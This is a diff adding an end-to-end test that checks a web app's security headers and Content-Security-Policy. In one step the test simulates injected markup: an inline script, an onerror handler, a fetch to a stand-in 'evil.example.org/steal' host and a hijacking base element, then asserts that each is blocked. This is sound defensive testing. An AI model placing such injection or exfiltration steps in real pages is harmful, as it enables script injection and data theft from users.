@@ -374,3 +374,69 @@ test('a long document name keeps its kind; a ".pdf" that is no whole PDF is not 
   }
   expect((await standin.log('media/')).map((e: { path: string }) => e.path.split('/').pop())).toEqual([longName, 'notice.pdf', 'timetable.pdf']);
 });
+
+// ── 6. the second line of defence ──
+
+test('the app runs only its own scripts and talks only to its configured servers; the demo server sends its headers', async ({ page, request, cspViolations }) => {
+  // The demo server: no guessing of types, the referrer rule, and the app never in a frame.
+  const app = await request.get('/');
+  expect(app.headers()).toMatchObject({
+    'x-content-type-options': 'nosniff',
+    'referrer-policy': 'strict-origin-when-cross-origin',
+    'content-security-policy': "frame-ancestors 'none'",
+  });
+  const api = await request.post('/api/check_studentstatus/', { data: {} });
+  expect(api.headers()).toMatchObject({ 'x-content-type-options': 'nosniff', 'referrer-policy': 'strict-origin-when-cross-origin' });
+
+  await openHome(page);
+  const meta = page.locator('meta[http-equiv="Content-Security-Policy"]');
+  await expect(meta).toHaveCount(1);
+  const policy = await meta.getAttribute('content');
+  // The app's own faces still load under it.
+  expect(await page.evaluate(() => document.fonts.ready.then((set) => [...set].filter((f) => f.status === 'loaded').map((f) => f.family)))).toContain('LexendRegular');
+  const directive = (name: string) => policy!.split('; ').find((d) => d.startsWith(`${name} `));
+  expect(directive('script-src')).toBe("script-src 'self'");
+  expect(directive('object-src')).toBe("object-src 'none'");
+  expect(directive('base-uri')).toBe("base-uri 'none'");
+  // This build's API, portal and directions service are all the stand-in.
+  expect(directive('connect-src')).toBe(`connect-src 'self' ${E2E_ORIGIN}`);
+
+  // What a text the app shows might try, were it ever to reach the page as markup: none of it runs or connects.
+  const outcome = await page.evaluate(async () => {
+    const w = window as unknown as Record<string, unknown>;
+    const inline = document.createElement('script');
+    inline.textContent = 'window.__inlineRan = true';
+    document.body.append(inline);
+    const handler = document.createElement('img');
+    handler.setAttribute('onerror', 'window.__handlerRan = true');
+    handler.src = 'data:,broken';
+    document.body.append(handler);
+    // In a task of the page's own (code the test runner evaluates directly may always compile strings).
+    const evaluated = await new Promise<string>((resolve) => {
+      const channel = new MessageChannel();
+      channel.port1.onmessage = () => {
+        try {
+          resolve(String(new Function('return "ran"')()));
+        } catch {
+          resolve('refused');
+        }
+      };
+      channel.port2.postMessage(null);
+    });
+    let fetched = 'refused';
+    await fetch('https://evil.example.org/steal').then(() => (fetched = 'sent'), () => undefined);
+    const base = document.createElement('base');
+    base.href = 'https://evil.example.org/';
+    document.head.append(base);
+    const object = document.createElement('object');
+    object.data = '/favicon.svg';
+    document.body.append(object);
+    return { inline: w.__inlineRan ?? false, handler: w.__handlerRan ?? false, evaluated, fetched, base: document.baseURI };
+  });
+  expect(outcome).toEqual({ inline: false, handler: false, evaluated: 'refused', fetched: 'refused', base: `${E2E_ORIGIN}/` });
+  await expect.poll(() => [...new Set(cspViolations.map((v) => v.split(' ')[0]))].sort()).toEqual(
+    ['base-uri', 'connect-src', 'object-src', 'script-src', 'script-src-attr', 'script-src-elem'],
+  );
+  // The refusals this test provoked are not the app's.
+  cspViolations.length = 0;
+});
